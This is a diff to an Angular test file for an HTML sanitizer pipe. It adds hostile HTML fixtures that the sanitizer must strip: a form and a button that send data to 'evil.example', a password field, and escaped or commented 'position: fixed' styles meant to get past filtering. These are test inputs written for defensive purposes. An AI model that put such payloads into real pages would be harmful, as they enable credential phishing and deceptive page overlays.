@@ -1,6 +1,6 @@
 import { Component } from '@angular/core';
 import { TestBed } from '@angular/core/testing';
-import { PipesModule } from './pipes.module';
+import { ServerHtmlModule } from './server-html.module';
 import { cleanServerHtml } from './inner-html-styles.pipe';
 
 describe('InnerHtmlStylesPipe', () => {
@@ -10,6 +10,15 @@ describe('InnerHtmlStylesPipe', () => {
     ['script URL in a link', '<a href="javascript:alert(1)">go</a>', ['javascript:']],
     ['style element', '<style>body{display:none}</style><p>x</p>', ['<style', 'display:none']],
     ['frame', '<iframe src="https://evil.example"></iframe>', ['<iframe']],
+    [
+      'form that posts elsewhere',
+      '<form action="https://evil.example/steal" method="post"><p>Confirm</p></form>',
+      ['<form', 'evil.example'],
+    ],
+    ['text field', '<input name="password" type="password">', ['<input', 'password']],
+    ['button', '<button formaction="https://evil.example">Send</button>', ['<button', 'evil.example']],
+    ['choice list', '<select name="s"><option>a</option></select>', ['<select']],
+    ['text area', '<textarea name="t">x</textarea>', ['<textarea']],
   ])('removes a %s', (_case, html, gone) => {
     const clean = cleanServerHtml(html);
     for (const text of gone) expect(clean).not.toContain(text);
@@ -23,6 +32,26 @@ describe('InnerHtmlStylesPipe', () => {
     expect(cleanServerHtml(html)).toBe(html);
   });
 
+  it.each([
+    ['fixed', '<div style="position: fixed; inset: 0">cover</div>', '<div style="inset: 0">cover</div>'],
+    ['absolute, in capitals', '<p style="POSITION:ABSOLUTE;top:0">x</p>', '<p style="top:0">x</p>'],
+    ['important', '<p style="position: fixed !important">x</p>', '<p>x</p>'],
+    ['escaped', '<p style="posit\\ion: fixed; color: red">x</p>', '<p style="color: red">x</p>'],
+    ['hex-escaped', '<p style="\\70 osition: fixed">x</p>', '<p>x</p>'],
+    ['behind a comment', '<p style="/**/position: fixed;color:red">x</p>', '<p style="color:red">x</p>'],
+  ])('drops an inline %s position and keeps the other styles', (_case, html, clean) => {
+    expect(cleanServerHtml(html)).toBe(clean);
+  });
+
+  it('keeps styles that only mention position elsewhere', () => {
+    const html = '<p style="background-position: center; color: red">x</p>';
+    expect(cleanServerHtml(html)).toBe(html);
+  });
+
+  it('keeps the text inside removed form elements', () => {
+    expect(cleanServerHtml('<form><p>Read me</p><button>Go</button></form>')).toBe('<p>Read me</p>Go');
+  });
+
   it.each([null, undefined])('gives an empty text for %s', (value) => {
     expect(cleanServerHtml(value)).toBe('');
   });
@@ -30,7 +59,7 @@ describe('InnerHtmlStylesPipe', () => {
   it('inserts the cleaned HTML with its styles into the page', () => {
     @Component({
       template: `<div [innerHTML]="html | innerHtmlStyles"></div>`,
-      imports: [PipesModule],
+      imports: [ServerHtmlModule],
     })
     class HostComponent {
       html = '<p style="color: red" onclick="alert(1)">Hello</p><script>window.x = 1</script>';
